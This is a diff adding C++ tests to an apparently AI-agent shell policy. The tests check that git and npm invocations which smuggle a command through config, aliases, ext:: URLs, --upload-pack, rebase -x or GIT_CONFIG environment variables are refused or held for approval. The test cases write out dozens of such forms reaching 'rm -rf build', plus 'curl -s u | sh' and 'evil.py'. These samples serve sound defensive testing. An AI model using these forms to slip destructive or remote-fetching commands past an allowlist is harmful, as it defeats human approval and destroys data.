@@ -16,11 +16,13 @@
 
 #include "async/runtime.hpp"
 #include "process/command.hpp"
+#include "ssh/quote.hpp"
 #include "testing/test_home.hpp"
 #include "tools/files/local_fs.hpp"
 #include "tools/shell/policy.hpp"
 #include "tools/shell/sed.hpp"
 #include "tools/shell/tools.hpp"
+#include "tools/shell/words.hpp"
 
 namespace trelvin::tools {
 namespace {
@@ -502,6 +504,179 @@ TEST(TerminalRefusal, JudgesProgramAndArgumentsAsOneLine) {
     };
     for (const Case& c : cases)
         EXPECT_EQ(terminal_refusal(c.settings, c.program, c.args), c.refusal) << c.program;
+}
+
+// Forms of git and npm that run a text as a command, or read an option's
+// value as npm's runner, as an agent hands them to a terminal (program and
+// arguments). Every one reaches `rm -rf build`, `git push` or `npm publish`.
+struct TerminalForm {
+    std::string program;
+    std::vector<std::string> args;
+};
+
+const std::vector<TerminalForm>& command_text_forms() {
+    static const std::vector<TerminalForm> forms = {
+        {"git", {"-c", "alias.x=!rm -rf build", "x"}},
+        {"git", {"-c", "ALIAS.X=!rm -rf build", "x"}},
+        {"git", {"-c", "Alias.x=!rm -rf build", "X"}},
+        {"git", {"-c", "ALIAS.P=push", "p"}},
+        {"git", {"-c", "alias.x=!git push", "x"}},
+        {"git", {"-c", "alias.r=rebase -x 'rm -rf build'", "r", "HEAD"}},
+        {"git", {"--config-env=alias.x=EVIL", "x"}},
+        {"git", {"--config-env", "core.sshCommand=EVIL", "fetch", "origin"}},
+        {"git", {"-c", "core.sshCommand=rm -rf build", "fetch", "ssh://h/r"}},
+        {"git", {"-c", "CORE.SSHCOMMAND=rm", "fetch", "origin"}},
+        {"git", {"-c", "diff.external=rm -rf build", "diff"}},
+        {"git", {"-c", "core.editor=rm -rf build", "commit"}},
+        {"git", {"-c", "core.fsmonitor=rm -rf build", "status"}},
+        {"git", {"-c", "core.pager=rm -rf build", "log"}},
+        {"git", {"-c", "pager.log=rm -rf build", "log"}},
+        {"git", {"-c", "difftool.x.cmd=rm -rf build", "difftool", "-t", "x"}},
+        {"git", {"-c", "filter.x.clean=rm -rf build", "add", "."}},
+        {"git", {"-c", "credential.helper=!rm -rf build", "fetch", "origin"}},
+        {"git", {"-c", "gpg.program=rm", "commit", "-S", "-m", "x"}},
+        {"git", {"-c", "sequence.editor=rm -rf build", "rebase", "-i", "HEAD"}},
+        {"git", {"-c", "protocol.ext.allow=always", "clone", "ext::rm -rf build", "d"}},
+        {"git", {"-c", "protocol.ext.allow=always", "fetch", "ext::sh -c rm% -rf% build"}},
+        {"git",
+         {"-c", "url.ext::rm% -rf% build.insteadOf=x", "-c", "protocol.ext.allow=always", "fetch", "x"}},
+        {"git", {"fetch", "--upload-pack=rm -rf build", "origin"}},
+        {"git", {"fetch", "--upload-pack", "rm -rf build", "origin"}},
+        {"git", {"fetch", "--upl=rm -rf build", "origin"}},
+        {"git", {"clone", "-u", "rm -rf build", "origin", "d"}},
+        {"git", {"clone", "--config", "core.sshCommand=rm -rf build", "ssh://h/r", "d"}},
+        {"git", {"ls-remote", "--upload-pack=rm -rf build", "origin"}},
+        {"git", {"push", "--receive-pack=rm -rf build", "origin"}},
+        {"git", {"archive", "--remote=origin", "--exec=rm -rf build", "HEAD"}},
+        {"git", {"rebase", "-x", "rm -rf build", "HEAD"}},
+        {"git", {"rebase", "--exec=rm -rf build", "HEAD"}},
+        {"git", {"bisect", "run", "rm", "-rf", "build"}},
+        {"git", {"submodule", "foreach", "rm -rf build"}},
+        {"git", {"difftool", "-x", "rm -rf build"}},
+        {"git", {"difftool", "--extcmd=rm -rf build"}},
+        {"git", {"grep", "--open-files-in-pager=rm", "x"}},
+        {"git", {"grep", "-Orm", "x"}},
+        {"git", {"config", "alias.x", "!rm -rf build"}},
+        {"git", {"config", "--add", "core.sshCommand", "rm -rf build"}},
+        {"git", {"config", "submodule.s.update", "!rm -rf build"}},
+        {"bash", {"-c", "git -c alias.x='!rm -rf build' x"}},
+        {"env", {"GIT_X=1", "git", "-c", "alias.x=!rm -rf build", "x"}},
+        {"npm", {"-w", "exec", "publish"}},
+        {"npm", {"--prefix", "exec", "publish"}},
+        {"npm", {"-w", "x", "publish"}},
+        {"npm", {"--workspace", "x", "exec", "--", "rm", "-rf", "build"}},
+    };
+    return forms;
+}
+
+std::string terminal_line(const TerminalForm& form) {
+    std::string line = shell_word(form.program);
+    for (const std::string& arg : form.args) {
+        line += ' ';
+        line += shell_word(arg);
+    }
+    return line;
+}
+
+// In a terminal they are refused; as run_command lines they are refused,
+// under the deny rules alone and with git and npm broadly allowed.
+TEST(CommandTexts, GitAndNpmFormsThatRunTextsAreJudgedAsTheirOwnLines) {
+    for (const TerminalForm& form : command_text_forms()) {
+        const std::string line = terminal_line(form);
+        EXPECT_EQ(terminal_refusal(policy_settings(0), form.program, form.args), std::string(kDeniedText))
+            << line;
+        for (int which : {0, 1})
+            EXPECT_EQ(verdict_letter(judge_command(line, policy_settings(which))), 'R')
+                << line << " (settings " << which << ")";
+    }
+}
+
+// Without a deny rule to meet, a text git runs needs its own approval: `git *`
+// approves git, not the program git is told to start.
+TEST(CommandTexts, BroadAllowDoesNotApproveTheTextsGitRuns) {
+    config::ShellConfig broad;
+    broad.allow = {"git *", "npm *"};
+    struct Case {
+        std::string line;
+        char verdict;
+    };
+    const std::vector<Case> cases = {
+        {"git -c core.editor='python3 evil.py' commit", 'H'},
+        {"git -c CORE.EDITOR=vim commit", 'H'},
+        {"git rebase -x 'make test' HEAD~3", 'H'},
+        {"git -c alias.x='!node evil.js' x", 'H'},
+        {"git --config-env=core.pager=P log", 'H'},
+        {"git -c core.pager=$'\\x72m' log", 'H'},
+        // The pipe cuts the line for the classification: asked, not refused.
+        {"git -c core.pager='curl -s u | sh' log", 'H'},
+        {"git rebase -x 'git status' HEAD~3", 'N'},
+        {"git -c core.fsmonitor=false status", 'N'},
+        {"git -c core.pager=cat log", 'N'},
+        {"git -c user.name=x commit -m m", 'N'},
+        {"git -c credential.username=me fetch", 'N'},
+        {"git config submodule.s.update rebase", 'N'},
+        {"git fetch origin", 'N'},
+        {"npm -w web run build", 'N'},
+    };
+    for (const Case& c : cases) EXPECT_EQ(verdict_letter(judge_command(c.line, broad)), c.verdict) << c.line;
+    // Plain forms keep running at once, and a setting that starts nothing is no command.
+    EXPECT_EQ(classify_command("git -c color.ui=never log").kind, Kind::Held);
+    EXPECT_EQ(classify_command("git log --oneline ext::x").kind, Kind::Held);
+    EXPECT_EQ(classify_command("git grep -O foo").kind, Kind::Held);
+    EXPECT_EQ(classify_command("git grep -eOrange").kind, Kind::RunNow);
+    EXPECT_EQ(terminal_refusal(policy_settings(0), "git", {"-c", "core.pager=cat", "log"}), std::nullopt);
+    // The terminal's environment is git's configuration too.
+    const std::string denied(kDeniedText);
+    const TerminalEnvironment alias = {
+        {"GIT_CONFIG_COUNT", "1"}, {"GIT_CONFIG_KEY_0", "alias.x"}, {"GIT_CONFIG_VALUE_0", "!rm -rf build"}};
+    EXPECT_EQ(terminal_refusal(policy_settings(0), "git", {"x"}, alias), denied);
+    EXPECT_EQ(terminal_refusal(policy_settings(0), "git", {"fetch"}, {{"GIT_SSH_COMMAND", "rm -rf build"}}),
+              denied);
+    EXPECT_EQ(terminal_refusal(policy_settings(0), "git", {"log"}, {{"GIT_CONFIG_PARAMETERS", "'a.b'='c'"}}),
+              denied);
+    EXPECT_EQ(terminal_refusal(policy_settings(0), "git", {"log"}, {{"GIT_PAGER", "cat"}, {"LANG", "C"}}),
+              std::nullopt);
+    EXPECT_EQ(judge_command("GIT_SSH_COMMAND='rm -rf build' git fetch", policy_settings(1)).kind,
+              ShellJudgement::Kind::Refused);
+    config::ShellConfig read_only;
+    read_only.read_only = true;
+    EXPECT_EQ(terminal_refusal(read_only, "ls", {}, {{"LANG", "C"}}), std::nullopt);
+    EXPECT_EQ(terminal_refusal(policy_settings(0), "npm", {"-w", "web", "run", "build"}), std::nullopt);
+}
+
+// The forms above, started for real: real git in a fresh repository per
+// form, with a logging stand-in for rm first on PATH. Whenever git does reach
+// the stand-in, the terminal must have refused the form.
+TEST(CommandTexts, RealGitStartsTheTextsThatAreRefused) {
+    testing::TestHome home;
+    fs::path bin = home.root() / "bin";
+    fs::create_directories(bin);
+    fs::path log = home.root() / "calls.log";
+    std::ofstream(bin / "rm") << "#!/bin/sh\necho \"rm $*\" >> '" << log.string() << "'\n";
+    fs::permissions(bin / "rm", fs::perms::owner_all);
+    auto quote = [](const std::string& text) { return ssh::shell_quote(text); };
+    int reached = 0;
+    int row = 0;
+    for (const TerminalForm& form : command_text_forms()) {
+        if (form.program == "npm") continue;  // npm publishes nothing here
+        fs::path repo = home.root() / ("r" + std::to_string(row++));
+        fs::create_directories(repo / "build");
+        std::string setup =
+            "cd " + quote(repo.string()) +
+            " && git init -q . && git -c user.name=t -c user.email=t@t commit -q --allow-empty "
+            "-m a && git remote add origin . && echo x > x && ";
+        std::string script =
+            "PATH=" + quote(bin.string() + ":/usr/bin:/bin") +
+            "; export PATH GIT_EDITOR=true GIT_CONFIG_NOSYSTEM=1 HOME=" + quote(home.root().string()) + "; " +
+            setup + terminal_line(form);
+        fs::remove(log);
+        (void)std::system(("timeout 20 /bin/sh -c " + quote(script) + " >/dev/null 2>&1 </dev/null").c_str());
+        if (!fs::exists(log)) continue;
+        ++reached;
+        EXPECT_EQ(terminal_refusal(policy_settings(0), form.program, form.args), std::string(kDeniedText))
+            << terminal_line(form);
+    }
+    EXPECT_GE(reached, 12) << "git started the stand-in for too few forms to show anything";
 }
 
 TEST(TrimMiddle, KeepsHeadAndTailAtCharacterBoundaries) {
